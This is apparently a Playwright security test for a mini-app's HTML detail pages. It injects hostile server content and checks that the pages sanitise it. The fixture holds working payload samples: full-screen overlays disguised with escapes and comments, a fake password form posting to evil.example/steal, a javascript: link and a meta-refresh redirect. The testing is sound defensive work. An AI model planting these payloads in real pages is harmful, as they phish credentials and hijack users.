import { expect, type Page, test } from '@playwright/test';
import { back, shot, topRoute } from './support/page';
import { openRoute } from './support/session';

// Server HTML that tries to restyle the app, cover its title bar, send a typed password away or navigate:
// each HTML place shows the text and nothing else of it.

const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

const HOSTILE = `
<style>#root{outline:7px solid red!important} body{background:#f00!important} header{display:none!important}</style>
<div data-hostile="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.8)">覆盖层</div>
<div data-hostile="cover" style="position/**/:fixed;inset/**/:0;z-index/**/:99999;background:rgba(255,0,0,.8)">注释覆盖层</div>
<div data-hostile="cover" style="\\70 osition:fixed;\\74 op:0;z-\\69ndex:99999">转义覆盖层</div>
<img data-hostile="map" src="${PIXEL}" width="200" height="60" usemap="#away"><map name="away"><area shape="default" href="https://evil.example/"></map>
<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="请重新输入密码"><button type="submit">提交</button></form>
<a data-hostile="script-link" href="javascript:location.href='https://evil.example/'">点击查看</a>
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<p style="color:#1a5fb4;text-align:center">正文仍然显示</p>`;

/** The detail call answers as the demo back end does, with the hostile HTML as its content. */
async function serveHostile(page: Page, endpoint: string) {
  await page.route(`**/${endpoint}/**`, async (route) => {
    const response = await route.fetch();
    const body = (await response.json()) as { data: Record<string, unknown> };
    body.data.content = HOSTILE;
    await route.fulfill({ response, json: body });
  });
}

const CASES = [
  {
    place: 'a policy detail',
    endpoint: 'wxapp/policy/info',
    route: '/policynotice/detail/html?id=1001',
    role: undefined,
  },
  {
    place: 'a system announcement',
    endpoint: 'wxapp/notic/noticInfo',
    route: '/message/system/detail?id=803&isFirst=false',
    role: '企业负责人',
  },
];

for (const c of CASES) {
  test(`hostile HTML in ${c.place} leaves the app as it is`, async ({ page, baseURL }) => {
    const away: string[] = [];
    page.on('request', (r) => {
      if (!r.url().startsWith(baseURL ?? '')) away.push(r.url());
    });
    await serveHostile(page, c.endpoint);
    await openRoute(page, baseURL ?? '', c.route, c.role);
    const top = topRoute(page);
    await expect(top.getByText('正文仍然显示')).toBeVisible();
    await shot(page, `hostile_html_${c.endpoint.split('/')[1]}`);

    // The chrome: no outline on the app, the page's own background, the title bar and its back arrow on top.
    expect(await page.locator('#root').evaluate((el) => getComputedStyle(el).outlineStyle)).toBe('none');
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');
    const arrow = top.getByLabel('返回').last();
    await expect(arrow).toBeVisible();
    const box = (await arrow.boundingBox())!;
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('[aria-label="返回"]') !== null,
      [box.x + box.width / 2, box.y + box.height / 2],
    );
    expect(hit).toBe(true);
    for (const cover of await top.locator('[data-hostile="cover"]').all()) {
      expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
    }

    // No form, no password field, no refresh, no script link.
    await expect(page.locator('form')).toHaveCount(0);
    await expect(page.locator('input[type="password"]')).toHaveCount(0);
    // The page's own policy stands in its head; none of the content's comes into the app.
    await expect(page.locator('#root meta[http-equiv]')).toHaveCount(0);
    const link = top.getByText('点击查看');
    if ((await link.count()) > 0) await link.click();
    expect(new URL(page.url()).origin).toBe(new URL(baseURL ?? '').origin);
    expect(away).toEqual([]);

    // An image map's area is a link like any other: the site opens beside the app, never in its place.
    await page.context().route('https://evil.example/**', (route) => route.fulfill({ body: 'away' }));
    const popup = page.waitForEvent('popup');
    await top.locator('[data-hostile="map"]').click();
    await (await popup).close();
    expect(new URL(page.url()).origin).toBe(new URL(baseURL ?? '').origin);
    expect(away).toEqual([]);

    await back(page);
    await expect(page).toHaveURL(/\/tab_home$/);
  });
}
